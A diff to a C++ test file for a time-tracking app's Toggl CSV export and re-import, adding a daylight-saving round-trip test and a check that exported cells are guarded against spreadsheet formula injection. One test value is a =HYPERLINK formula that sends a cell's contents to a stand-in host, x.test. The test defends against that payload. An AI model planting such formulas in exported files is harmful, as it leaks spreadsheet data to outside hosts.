@@ -384,6 +384,14 @@ TEST_F(TogglImportTest, OwnExportRoundTrips) {
              .client = "c1", .billable = true});
   add_entry({.id = "e5", .start = "2025-07-01T07:00:00Z", .end = "2025-07-02T08:03:04Z", .task = "Задача на сутки",
              .tags = {"t1", "t2", "t3"}});
+  // Texts a spreadsheet would run as formulas, and one that already looks guarded.
+  add_client("c3", "@Corp");
+  add_tag("t4", "+1");
+  add_entry({.id = "e6", .start = "2025-08-01T07:00:00Z", .end = "2025-08-01T08:00:00Z",
+             .task = "=HYPERLINK(\"http://x.test/?\"&A1)", .client = "c3", .tags = {"t4"},
+             .description = "-5 min"});
+  add_entry({.id = "e7", .start = "2025-08-02T07:00:00Z", .end = "2025-08-02T08:00:00Z", .task = "'=already",
+             .description = "\tindented"});
 
   const fs::path exported = dir_ / "export.csv";
   ExportRequest request;
@@ -391,12 +399,13 @@ TEST_F(TogglImportTest, OwnExportRoundTrips) {
   request.format = "toggl_csv";
   request.preset = "all";
   request.path = exported.string();
-  ASSERT_EQ(export_report(*state_, request, resolver()), "5");
+  ASSERT_EQ(export_report(*state_, request, resolver()), "7");
+  EXPECT_NE(read_file(exported).find("\"'=HYPERLINK("), std::string::npos);
   ASSERT_TRUE(read_file(exported).starts_with("\xEF\xBB\xBF\"User\""));
 
   add_user("fresh", "Europe/Berlin");
   EXPECT_EQ(import("fresh", exported),
-            R"({"imported":5,"skipped":0,"mapped":0,"clients_created":2,"projects_created":3,"tags_created":3})");
+            R"({"imported":7,"skipped":0,"mapped":0,"clients_created":3,"projects_created":3,"tags_created":4})");
   auto same_user = [](std::vector<std::string> lines) {
     for (std::string& line : lines) line = line.substr(0, line.rfind(" | "));
     return lines;
@@ -416,7 +425,76 @@ TEST_F(TogglImportTest, OwnExportRoundTrips) {
     return rows.value_or(std::vector<std::string>{});
   };
   EXPECT_EQ(references("fresh"), references(kUser));
-  EXPECT_EQ(references("fresh").size(), 8u);
+  EXPECT_EQ(references("fresh").size(), 10u);
+}
+
+// Entries around every clock change of 2026 in two zones, exported and
+// imported again: every entry comes back with its duration and its start.
+// A start in the second pass of a repeated hour is written with the same
+// local time as the first pass, so it comes back as the first pass.
+TEST_F(TogglImportTest, OwnExportRoundTripsOverEveryClockChangeOf2026) {
+  using namespace std::chrono;
+  for (const char* zone_name : {"Europe/Berlin", "America/New_York"}) {
+    SCOPED_TRACE(zone_name);
+    const std::string owner = std::string("owner ") + zone_name;
+    const std::string fresh = std::string("fresh ") + zone_name;
+    add_user(owner, zone_name);
+    add_user(fresh, zone_name);
+    sign_in(owner);
+    const records::Zone zone = records::parse_timezone(zone_name);
+
+    std::vector<records::Instant> changes;
+    for (records::Instant t = at("2026-01-01T00:00:00Z"); t < at("2027-01-01T00:00:00Z"); t += minutes(30)) {
+      if (zone.offset_at(t) != zone.offset_at(t + minutes(30))) changes.push_back(t + minutes(30));
+    }
+    ASSERT_EQ(changes.size(), 2u);
+
+    struct Expected {
+      std::string task;
+      records::Instant start;
+      seconds duration;
+    };
+    std::vector<Expected> expected;
+    const auto local = [&](records::Instant t) { return records::utc_to_local(zone, t).local(); };
+    int n = 0;
+    for (const records::Instant change : changes) {
+      // Starts every 20 minutes from 100 minutes before to 80 after, lasting
+      // 50 minutes, so some cross the change; and one over the whole change.
+      for (int k = -5; k <= 4; ++k) {
+        const records::Instant start = change + minutes(20 * k);
+        const seconds duration = k == -2 ? seconds(hours(3)) : seconds(minutes(50));
+        const std::string task = "Entry " + std::to_string(10 + n++);
+        add_entry({.id = owner + " " + task, .start = records::timestamp_text(start),
+                   .end = records::timestamp_text(start + duration), .task = task, .user = owner});
+        const bool second_pass = local(start - hours(1)) == local(start);
+        expected.push_back({task, second_pass ? start - hours(1) : start, duration});
+      }
+    }
+
+    const fs::path exported = dir_ / (std::string("changes ") + zone_name[0] + ".csv");
+    ExportRequest request;
+    request.user_id = owner;
+    request.format = "toggl_csv";
+    request.preset = "all";
+    request.path = exported.string();
+    ASSERT_EQ(export_report(*state_, request, resolver()), std::to_string(expected.size()));
+    EXPECT_EQ(import(fresh, exported), R"({"imported":20,"skipped":0,"mapped":0,"clients_created":0,)"
+                                       R"("projects_created":0,"tags_created":0})");
+
+    auto db = state_->db.lock();
+    auto stored = store::query_rows(*db,
+                                    "SELECT task || '|' || start_time || '|' || end_time FROM time_entries "
+                                    "WHERE user_id = ?1 ORDER BY task",
+                                    store::read_text0, fresh);
+    ASSERT_TRUE(stored) << stored.error().text();
+    std::vector<std::string> wanted;
+    for (const Expected& e : expected) {
+      wanted.push_back(e.task + "|" + records::timestamp_text(e.start) + "|" +
+                       records::timestamp_text(e.start + e.duration));
+    }
+    std::sort(wanted.begin(), wanted.end());
+    EXPECT_EQ(*stored, wanted);
+  }
 }
 
 TEST_F(TogglImportTest, CommandsThroughTheDispatcher) {
